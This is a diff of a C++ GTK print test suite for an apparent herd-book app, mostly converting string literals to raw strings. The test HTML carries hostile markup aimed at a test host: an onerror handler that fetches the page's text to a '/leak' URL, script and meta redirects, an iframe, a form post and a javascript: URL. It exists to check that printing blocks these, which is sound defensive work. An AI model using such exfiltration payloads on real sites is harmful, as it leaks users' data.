@@ -216,13 +216,13 @@ TEST_F(PrintGuiTest, ADarkDesktopStillPrintsTheLightDocument) {
 std::string hostileCard(const std::string& outside, const std::string& refreshTo) {
     return "<!doctype html><html><head><meta http-equiv='refresh' content='0;url=" + refreshTo +
            "'><link rel='stylesheet' href='print.css'></head><body><h1>Card of ewe 1043</h1>"
-           "<img src='no-such-photo.jpg' onerror=\"fetch('" + outside +
-           "/leak?' + encodeURIComponent(document.body.innerText)); location.href = '" + outside + "/onerror'\">"
+           R"(<img src='no-such-photo.jpg' onerror="fetch(')" + outside +
+           "/leak?' + encodeURIComponent(document.body.innerText)); location.href = '" + outside + R"(/onerror'">)"
            "<script>document.body.append('A script of the document ran'); location.href = '" + outside +
            "/script';</script>"
            "<iframe src='" + outside + "/frame'></iframe>"
            "<form action='" + outside + "/form' method='post'><input name='herd' value='all'></form>"
-           "<img src='javascript:location.href = \"" + outside + "/javascript-url\"'>"
+           R"(<img src='javascript:location.href = ")" + outside + R"(/javascript-url"'>)"
            "<p class='note'></p></body></html>";
 }
 
@@ -266,8 +266,9 @@ TEST_F(PrintGuiTest, UnderItsOwnPolicyADocumentKeepsItsStyleSheetAndPhotosAndLoa
     ASSERT_FALSE(policy.empty());
     // A 1x1 PNG photo; the picture from outside stays pending if it is ever asked for.
     const std::string html =
-        "<!doctype html><html><head><meta http-equiv='Content-Security-Policy' content=\"" + policy +
-        "\"><link rel='stylesheet' href='print.css'></head><body><h1>Herd book of Orvane</h1><p class='note'></p>"
+        R"(<!doctype html><html><head><meta http-equiv='Content-Security-Policy' content=")" + policy +
+        R"("><link rel='stylesheet' href='print.css'></head>)"
+        "<body><h1>Herd book of Orvane</h1><p class='note'></p>"
         "<img src='data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=='>"
         "<img src='" + outside.origin() + "/ewe.png'></body></html>";
     session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
